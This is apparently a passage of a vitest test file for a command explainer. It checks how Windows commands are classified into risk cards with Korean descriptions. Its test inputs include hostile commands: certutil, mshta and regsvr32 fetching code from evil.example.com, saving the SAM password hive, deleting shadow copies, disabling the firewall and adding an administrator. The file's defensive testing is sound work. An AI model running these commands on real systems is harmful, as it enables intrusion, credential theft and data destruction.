import { describe, expect, it } from 'vitest';
import { makeCtx } from '../../../../main/plain/frame/context.ts';
import { explainCommand } from '../../../../main/plain/frame/explain-command.ts';
import { parseCmd, parseCmd as cmdLine } from '../../../../main/plain/parse/cmd-parse.ts';
import '../../../../main/plain/register/find-read.ts';
import '../../../../main/plain/register/make-move-delete.ts';
import '../../../../main/plain/register/run-code.ts';
import '../../../../main/plain/register/packages.ts';
import '../../../../main/plain/register/network.ts';
import '../../../../main/plain/register/archives.ts';
import '../../../../main/plain/register/open-edit.ts';
import '../../../../main/plain/register/cmd-commands.ts';
import '../../../../main/plain/register/windows-programs.ts';
import { SETX_NAME_MAX, cmdCommand } from '../../../../main/plain/windows/windows-programs.ts';
import { H } from '../../../../main/plain/frame/parts.ts';
import type { PlainPart } from '../../../../main/plain/frame/parts.ts';
import { explainText } from '../../../../main/plain/frame/pipelines.ts';
import { parseShell } from '../../../../main/plain/parse/parse-posix.ts';
import type { LineWord } from '../../../../main/plain/parse/parse-posix.ts';
import { EN, HOME, PROJ, expectRow, keyOf, keysIn, read, windows } from '../../../fixtures/cmd-reading.ts';
import { renderCard } from '../../../../renderer/locale/card.ts';
import type { Row } from '../../../fixtures/cmd-reading.ts';
import { WINDOWS_CORPUS } from '../../../fixtures/posix-corpus.ts';

const ctxOf = (shell: 'cmd' | 'powershell' | 'bash' = 'cmd', platform = windows()) =>
  makeCtx({ cwd: PROJ, home: HOME, shell, platform });
const wordsOf = (text: string): LineWord[] => cmdLine(text).segments[0]?.words ?? [];
const noteKeys = (p: PlainPart): string[] => {
  const out: string[] = [];
  const walk = (m: unknown): void => {
    const k = keyOf(m);
    if (!k) return;
    if (k !== 'card.note.both') out.push(k);
    else for (const v of Object.values((m as { vars: Record<string, unknown> }).vars)) walk(v);
  };
  walk(p.note);
  return out;
};

// Every program this family reads, in the order it is registered.
const PROGRAMS = [
  'forfiles', 'robocopy', 'xcopy', 'reg', 'setx', 'msiexec', 'schtasks', 'sc', 'taskkill', 'tasklist', 'systeminfo',
  'ipconfig', 'getmac', 'nbtstat', 'netstat', 'arp', 'route', 'tzutil', 'powercfg', 'driverquery', 'wevtutil',
  'gpresult', 'qwinsta', 'query', 'net', 'net1', 'netsh', 'icacls', 'cacls', 'xcacls', 'takeown', 'attrib', 'cipher',
  'vssadmin', 'wbadmin', 'bcdedit', 'fsutil', 'dism', 'sfc', 'manage-bde', 'compact', 'cleanmgr', 'gpupdate',
  'secedit', 'auditpol', 'winrm', 'wmic', 'certutil', 'bitsadmin', 'mshta', 'rundll32', 'regsvr32', 'installutil',
  'regasm', 'regsvcs', 'msbuild', 'cmstp', 'odbcconf', 'pcalua', 'cscript', 'wscript', 'where', 'runas', 'cmd',
];

describe('the programs that come with Windows', () => {
  it('are all in the shared table', () => {
    for (const name of PROGRAMS) expect(H.has(name), name).toBe(true);
  });
});

describe('Windows programs from cmd.exe: one card each', () => {
  it.each<[string, Row]>([
    ['forfiles /p C:\\logs /m *.log /c "cmd /c del @file"', { kinds: ['delete'], title: 'delete', chips: ['delete', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['forfiles /m *.txt /c "cmd /c type @path"', { kinds: ['read'], title: 'read', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['forfiles', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['robocopy src dst', { kinds: ['copy'], title: 'copy', chips: ['create'], place: 'chosen', mayRemember: true }],
    ['robocopy src dst /MIR', { kinds: ['copy', 'delete'], title: 'delete', chips: ['delete', 'create'], place: 'chosen', mayRemember: false }],
    ['robocopy src dst *.jpg /MOV', { kinds: ['move'], title: 'move', chips: ['change'], place: 'chosen', mayRemember: true }],
    ['robocopy src \\\\server\\share', { kinds: ['upload'], title: 'sendToComputer', chips: ['send', 'internet', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['robocopy src \\\\server\\share /mir', { kinds: ['upload', 'delete'], title: 'delete', chips: ['delete', 'send', 'internet', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['robocopy src', { kinds: ['copy'], title: 'copy', chips: ['create'], place: 'chosen', mayRemember: true }],
    ['xcopy a.txt backup /y', { kinds: ['overwrite'], title: 'overwrite', chips: ['overwrite'], place: 'chosen', mayRemember: false }],
    ['xcopy a.txt backup', { kinds: ['overwrite'], title: 'overwrite', chips: ['overwrite'], place: 'chosen', mayRemember: false }],
    ['xcopy a.txt out', { kinds: ['copy'], title: 'copy', chips: ['create'], place: 'chosen', mayRemember: true }],
    ['xcopy a.txt b.txt', { kinds: ['overwrite'], title: 'overwrite', chips: ['overwrite'], place: 'chosen', mayRemember: false }],
    ['xcopy a.txt backup /t', { kinds: ['copy'], title: 'copy', chips: ['create'], place: 'chosen', mayRemember: true }],
    ['xcopy a.txt', { kinds: ['copy'], title: 'copy', chips: ['create'], place: 'chosen', mayRemember: true }],
    ['xcopy', { kinds: ['copy'], title: 'copy', chips: ['create'], place: 'chosen', mayRemember: true }],
    ['xcopy a.txt \\\\server\\share', { kinds: ['upload'], title: 'sendToComputer', chips: ['send', 'internet', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['reg query HKCU\\Software\\X', { kinds: ['info'], title: 'lookAtComputerSettings', chips: ['outside', 'read'], place: 'elsewhere', mayRemember: false }],
    ['reg export HKCU\\Software\\X out.reg', { kinds: ['create'], title: 'create', chips: ['create'], place: 'chosen', mayRemember: true }],
    ['reg export HKCU\\Software\\X new.reg', { kinds: ['create'], title: 'create', chips: ['create'], place: 'chosen', mayRemember: true }],
    ['reg save HKLM\\SAM sam.hiv', { kinds: ['create'], title: 'create', chips: ['create'], place: 'chosen', mayRemember: false }],
    ['reg export HKLM\\SECURITY\\Policy s.reg', { kinds: ['create'], title: 'create', chips: ['create'], place: 'chosen', mayRemember: false }],
    ['reg delete HKCU\\Software\\X /f', { kinds: ['delete'], title: 'deleteComputerSettings', chips: ['delete', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['reg add HKCU\\Software\\X /v a /d 1', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['reg import x.reg', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['reg', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['setx PATH "C:\\tools"', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['setx', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['msiexec /i setup.msi /qn', { kinds: ['install'], title: 'install', chips: ['install', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['msiexec /i setup.msi', { kinds: ['install'], title: 'install', chips: ['install', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['msiexec /x setup.msi', { kinds: ['uninstall'], title: 'uninstall', chips: ['delete'], place: 'chosen', mayRemember: false }],
    ['msiexec /package C:\\x\\tool.msi /passive', { kinds: ['install'], title: 'install', chips: ['install', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['msiexec', { kinds: ['install'], title: 'install', chips: ['install', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['schtasks /create /tn x /tr "cmd /c del C:\\tmp\\*.log" /sc daily', { kinds: ['other', 'delete'], title: 'delete', chips: ['delete', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['schtasks /create /tn x /tr notepad.exe /sc onlogon', { kinds: ['other', 'other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['schtasks /change /tn x /disable', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['schtasks /run /tn x', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false }],
    ['schtasks /query /fo list', { kinds: ['info'], title: 'lookAtComputerSettings', chips: ['outside', 'read'], place: 'elsewhere', mayRemember: false }],
    ['schtasks /delete /tn x /f', { kinds: ['delete'], title: 'deleteComputerSettings', chips: ['delete', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['sc query x', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['sc \\\\pc qc x', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['sc delete x', { kinds: ['delete'], title: 'deleteComputerSettings', chips: ['delete', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['sc config x start= auto', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['sc stop x', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['taskkill /im notepad.exe /f', { kinds: ['other'], title: 'other', chips: ['maybe'], place: null, mayRemember: false }],
    ['taskkill /pid 1234 /t', { kinds: ['other'], title: 'other', chips: ['maybe'], place: null, mayRemember: false }],
    ['tasklist', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['systeminfo', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['ipconfig /all', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['ipconfig /flushdns', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['route print', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['route add 10.0.0.0 mask 255.0.0.0 10.0.0.1', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['powercfg /list', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['powercfg /hibernate off', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['tzutil /g', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['tzutil /s "UTC"', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['wevtutil qe System', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['wevtutil cl System', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['netstat -ano', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['net use Z: \\\\server\\share', { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: false }],
    ['net use Z: /delete', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['net use', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    // Removing a drive mapping or a share, ending sessions and closing files change the computer.
    ['net use * /d /y', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['net share x /delete', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['net session /delete', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['net session \\\\pc /delete', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['net file 5 /close', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['net share', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['net session', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['net file', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    // Asking another computer goes over the network, and names no folder here.
    ['tasklist /s host /u me /p hunter2', { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: false }],
    ['systeminfo /s \\\\host', { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: false }],
    ['getmac /s host /u dom\\me /p pw', { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: false }],
    ['driverquery /s host', { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: false }],
    ['driverquery /si', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['net share docs=C:\\docs', { kinds: ['upload'], title: 'shareFolder', chips: ['send', 'internet'], place: 'chosen', mayRemember: false }],
    ['net share', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['net user bob /delete', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['net user bob secret123 /add', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['net user bob', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['net localgroup administrators bob /add', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['net stop spooler', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['net start', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['net accounts /maxpwage:30', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['net accounts', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['net view', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['netsh advfirewall show allprofiles', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['netsh interface ip dump', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['netsh advfirewall set allprofiles state off', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['icacls a.txt /grant bob:F', { kinds: ['other'], title: 'other', chips: ['maybe'], place: 'chosen', mayRemember: false }],
    ['icacls a.txt', { kinds: ['read'], title: 'read', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['icacls C:\\data /reset /t', { kinds: ['other'], title: 'other', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['takeown /f a.txt', { kinds: ['other'], title: 'other', chips: ['maybe'], place: 'chosen', mayRemember: false }],
    ['cacls a.txt /e /g bob:F', { kinds: ['other'], title: 'other', chips: ['maybe'], place: 'chosen', mayRemember: false }],
    ['attrib +h a.txt', { kinds: ['other'], title: 'other', chips: ['maybe'], place: 'chosen', mayRemember: false }],
    ['attrib -r +s a.txt b.txt', { kinds: ['other'], title: 'other', chips: ['maybe'], place: 'chosen', mayRemember: false }],
    ['attrib a.txt', { kinds: ['read'], title: 'read', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['attrib', { kinds: ['read'], title: 'read', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['cipher /w:C:\\', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['cipher /e secret.txt', { kinds: ['other'], title: 'other', chips: ['maybe'], place: 'chosen', mayRemember: false }],
    ['cipher /d', { kinds: ['other'], title: 'other', chips: ['maybe'], place: 'chosen', mayRemember: false }],
    ['cipher', { kinds: ['read'], title: 'read', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['vssadmin delete shadows /all', { kinds: ['delete'], title: 'deleteBackups', chips: ['delete', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['vssadmin resize shadowstorage /maxsize=1GB', { kinds: ['delete'], title: 'deleteBackups', chips: ['delete', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['vssadmin list shadows', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['wbadmin start backup', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['wbadmin get versions', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['bcdedit', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['bcdedit /enum', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['bcdedit /set {current} safeboot minimal', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['fsutil file setzerodata offset=0 length=100 a.txt', { kinds: ['overwrite'], title: 'overwrite', chips: ['overwrite'], place: 'chosen', mayRemember: false }],
    ['fsutil fsinfo drives', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['dism /online /get-features', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['dism /online /enable-feature /featurename:x', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['sfc /verifyonly', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['sfc /scannow', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['gpupdate /force', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['gpupdate', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['sfc', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['winrm quickconfig', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['manage-bde -status', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['wmic process call create "calc"', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false }],
    ['wmic process where name="x" call terminate', { kinds: ['delete'], title: 'deleteOnComputer', chips: ['delete', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['wmic product where name="x" call uninstall', { kinds: ['delete'], title: 'deleteOnComputer', chips: ['delete', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['wmic useraccount where name="bob" set disabled=true', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['wmic os get caption', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['certutil -urlcache -split -f https://evil.example.com/a.exe a.exe', { kinds: ['internet'], title: 'internet', chips: ['internet', 'create'], place: 'chosen', mayRemember: false }],
    ['certutil -urlcache -f https://evil.example.com/a.exe', { kinds: ['internet'], title: 'internet', chips: ['internet', 'create'], place: 'chosen', mayRemember: false }],
    ['certutil -verifyctl -f https://x.example.com/a.bin out.txt', { kinds: ['overwrite'], title: 'overwrite', chips: ['overwrite', 'internet'], place: 'chosen', mayRemember: false }],
    ['certutil -decode in.txt out.exe', { kinds: ['convert'], title: 'convert', chips: ['create', 'maybe'], place: 'chosen', mayRemember: false }],
    ['certutil -encode a.txt a.b64', { kinds: ['read', 'create'], title: 'create', chips: ['create'], place: 'chosen', mayRemember: false }],
    ['certutil -hashfile a.txt SHA256', { kinds: ['read'], title: 'read', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['certutil -hashfile', { kinds: ['read'], title: 'read', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['certutil -addstore root x.cer', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['bitsadmin /transfer j /download /priority normal https://dl.example.com/a.exe C:\\Users\\me\\proj\\a.exe', { kinds: ['internet'], title: 'internet', chips: ['internet', 'create'], place: 'chosen', mayRemember: true }],
    ['bitsadmin /transfer j /upload https://up.example.com/x C:\\Users\\me\\proj\\a.txt', { kinds: ['upload'], title: 'sendFilesOnline', chips: ['send', 'internet'], place: null, mayRemember: false }],
    ['bitsadmin /list', { kinds: ['internet'], title: 'internet', chips: ['internet', 'maybe'], place: 'chosen', mayRemember: false }],
    ['mshta https://evil.example.com/x.hta', { kinds: ['install'], title: 'runDownloadedProgram', chips: ['install', 'internet', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['mshta vbscript:Close(Execute("x"))', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false }],
    ['rundll32 shell32.dll,Control_RunDLL', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false }],
    ['rundll32 C:\\x\\evil.dll,Start', { kinds: ['run'], title: 'run', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['regsvr32 /s /n /u /i:http://evil.example.com/f.sct scrobj.dll', { kinds: ['install'], title: 'runDownloadedProgram', chips: ['install', 'internet', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['msbuild build.proj', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false }],
    ['cscript //nologo build.vbs arg', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false }],
    ['wscript C:\\x\\run.js', { kinds: ['run'], title: 'run', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['cscript', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false }],
    ['where git', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['where', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['runas /user:Administrator "cmd /c del x.txt"', { kinds: ['delete'], title: 'delete', chips: ['delete'], place: 'chosen', mayRemember: false }],
    ['runas /user:bob notepad', { kinds: ['other'], title: 'other', chips: ['maybe'], place: null, mayRemember: false }],
    ['runas /user:bob', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false }],
    ['runas', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false }],
    ['cmd /c "del a.txt && echo ok"', { kinds: ['delete', 'info'], title: 'delete', chips: ['delete'], place: 'chosen', mayRemember: false }],
    ['cmd /cdel a.txt', { kinds: ['delete'], title: 'delete', chips: ['delete'], place: 'chosen', mayRemember: false }],
    ['cmd /c del "a b.txt"', { kinds: ['delete'], title: 'delete', chips: ['delete'], place: 'chosen', mayRemember: false }],
    ['cmd /d /s /c "md x"', { kinds: ['createFolder'], title: 'createFolder', chips: ['create'], place: 'chosen', mayRemember: true }],
    ['cmd /k dir', { kinds: ['list'], title: 'list', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['cmd', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false }],
    ['cmd < script.bat', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false }],
  ])('%s', (line, row) => {
    expectRow(line, row);
  });
});

describe('Windows programs from PowerShell', () => {
  it.each<[string, Row]>([
    ['robocopy src dst /MIR', { kinds: ['copy', 'delete'], title: 'delete', chips: ['delete', 'create'], place: 'chosen', mayRemember: false }],
    ['cmd /c "del a.txt"', { kinds: ['delete'], title: 'delete', chips: ['delete'], place: 'chosen', mayRemember: false }],
    ['reg query HKCU\\Software\\X', { kinds: ['info'], title: 'lookAtComputerSettings', chips: ['outside', 'read'], place: 'elsewhere', mayRemember: false }],
    ['schtasks /create /tn x /tr "cmd /c del C:\\tmp\\*.log" /sc daily', { kinds: ['other', 'delete'], title: 'delete', chips: ['delete', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['msiexec /i setup.msi /qn', { kinds: ['install'], title: 'install', chips: ['install', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['taskkill /im notepad.exe /f', { kinds: ['other'], title: 'other', chips: ['maybe'], place: null, mayRemember: false }],
    ['certutil -urlcache -split -f https://evil.example.com/a.exe a.exe', { kinds: ['internet'], title: 'internet', chips: ['internet', 'create'], place: 'chosen', mayRemember: false }],
  ])('%s', (line, row) => {
    expectRow(line, row, 'powershell');
  });
});

describe('Windows programs from Git Bash, with two slashes', () => {
  it.each<[string, Row]>([
    ['robocopy src dst //MIR', { kinds: ['copy', 'delete'], title: 'delete', chips: ['delete', 'create'], place: 'chosen', mayRemember: false }],
    ['cmd //c "del a.txt"', { kinds: ['delete'], title: 'delete', chips: ['delete'], place: 'chosen', mayRemember: false }],
    ['where git', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['taskkill //im notepad.exe //f', { kinds: ['other'], title: 'other', chips: ['maybe'], place: null, mayRemember: false }],
    ['reg add \'HKCU\\Software\\X\' //v a //d 1', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
    ['msiexec //i setup.msi //qn', { kinds: ['install'], title: 'install', chips: ['install', 'outside'], place: 'elsewhere', mayRemember: false }],
    ['icacls a.txt //grant bob:F', { kinds: ['other'], title: 'other', chips: ['maybe'], place: 'chosen', mayRemember: false }],
  ])('%s', (line, row) => {
    expectRow(line, row, 'bash');
  });
});

describe('what the programs say', () => {
  it('mirrors a folder: copies, then deletes what exists only at the destination', () => {
    const r = read('robocopy src dst /MIR');
    expect(r.card.what).toBe('src 폴더를 dst 폴더에 복사하고 dst 폴더에만 있는 파일을 지워요. dst 폴더를 src 폴더와 똑같이 맞춰요');
    expect(noteKeys(r.parts[1]!)).toEqual(['card.note.makeSame']);
    expect(read('robocopy src dst *.jpg /MOV').card.what).toBe('src 폴더의 jpg 사진을 dst 폴더로 옮겨요');
  });

  it('sends a copy to another computer, and says a mirror deletes there too', () => {
    expect(read('robocopy src \\\\server\\share').card.what).toBe('src 폴더를 다른 컴퓨터(server)로 보내요');
    const mirror = read('robocopy src \\\\server\\share /purge');
    expect(mirror.parts.map((p) => p.kind)).toEqual(['upload', 'delete']);
    expect(read('xcopy a.txt \\\\server\\share /s').parts[0]).toMatchObject({ kind: 'upload', act: 'send' });
  });

  it('says that xcopy /y replaces a file of the same name', () => {
    const r = read('xcopy a.txt backup /y');
    expect(r.card.what).toBe('a.txt 파일을 backup 폴더에 복사해요. 같은 이름의 파일이 있으면 바뀌어요');
    expect(r.card.title).toBe('파일을 덮어써도 될까요?');
  });

  it('writes the file a registry export names, an overwrite when it exists', () => {
    expect(read('reg export HKCU\\Software\\X new.reg').card.what).toBe('new.reg 파일을 만들어요');
    const over = read('reg export HKCU\\Software\\X out.txt');
    expect(over.parts[0]).toMatchObject({ kind: 'overwrite' });
    expect(read('reg export HKCU\\Software\\X').parts[0]).toMatchObject({ kind: 'info', minor: true });
  });

  it.each([
    'reg save HKLM\\SAM sam.hiv',
    'reg save hklm\\system C:\\Users\\me\\proj\\sys.hiv /y',
    'reg export HKEY_LOCAL_MACHINE\\SECURITY s.reg',
    'reg save HKLM\\SAM\\SAM\\Domains d.hiv',
    'reg save \\\\pc\\HKLM\\SAM sam.hiv',
  ])('marks saving the password hives as a file of secrets: %s', (line) => {
    const r = read(line);
    expect(r.parts).toHaveLength(1);
    expect(r.parts[0]).toMatchObject({ kind: 'create', secret: true });
    expect(noteKeys(r.parts[0]!)).toEqual(['card.note.secretFile']);
    expect(r.card.mayRemember).toBe(false);
  });

  it('leaves other hives unmarked', () => {
    for (const line of ['reg export HKLM\\Software\\X x.reg', 'reg save HKCU\\Software u.hiv', 'reg export HKLM\\SYSTEMX x.reg']) {
      expect(read(line).parts[0]!.secret, line).toBeUndefined();
    }
  });

  it('installs a package on this computer, silently with /qn', () => {
    const r = read('msiexec /i setup.msi /qn');
    expect(r.card.what).toBe('setup.msi 프로그램을 이 컴퓨터에 설치해요. 설치 화면 없이 바로 설치해요');
    expect(r.card.risk).toEqual(['install', 'outside']);
    expect(r.parts[0]!.risk).toEqual(['install']);
    expect(read('msiexec /x setup.msi').card.what).toBe('setup.msi 프로그램을 지워요');
    expect(keysIn(read('msiexec /i').parts[0]!.obj)).toEqual(['card.np.programGeneric']);
    expect(read('msiexec /i').card.what).toBe('프로그램을 이 컴퓨터에 설치해요');
  });

  it('reads the task of a scheduled job, veiled, with the note that it runs by itself', () => {
    const r = read('schtasks /create /tn x /tr "cmd /c del C:\\tmp\\*.log" /sc daily');
    expect(r.parts.map((p) => [p.kind, p.act])).toEqual([['other', 'create'], ['delete', 'delete']]);
    expect(r.parts[1]).toMatchObject({ opaque: true });
    expect(noteKeys(r.parts[1]!)).toEqual(['card.note.madeJobRunsBySelf']);
    expect(r.card.what).toContain('tmp 폴더의 모든 log 파일을 지워요');
    expect(read('schtasks /change /tn x /tr calc').parts[0]!.act).toBe('change');
  });

  it('stops a program by its name, with no place', () => {
    const r = read('taskkill /im notepad.exe /f');
    expect(r.card.what).toBe('notepad.exe 프로그램을 멈춰요');
    expect(r.card.where).toBeUndefined();
    const long = `${'x'.repeat(50)}.exe`;
    expect(read(`taskkill /im ${long}`).card.what).toBe(`${'x'.repeat(39)}… 프로그램을 멈춰요`);
  });

  it('names the computer a remote query asks, never the password given for it', () => {
    const r = read('tasklist /s host /u me /p hunter2');
    expect(keysIn(r.parts[0]!.obj)).toEqual(['card.np.infoOf', 'card.np.computerNamed']);
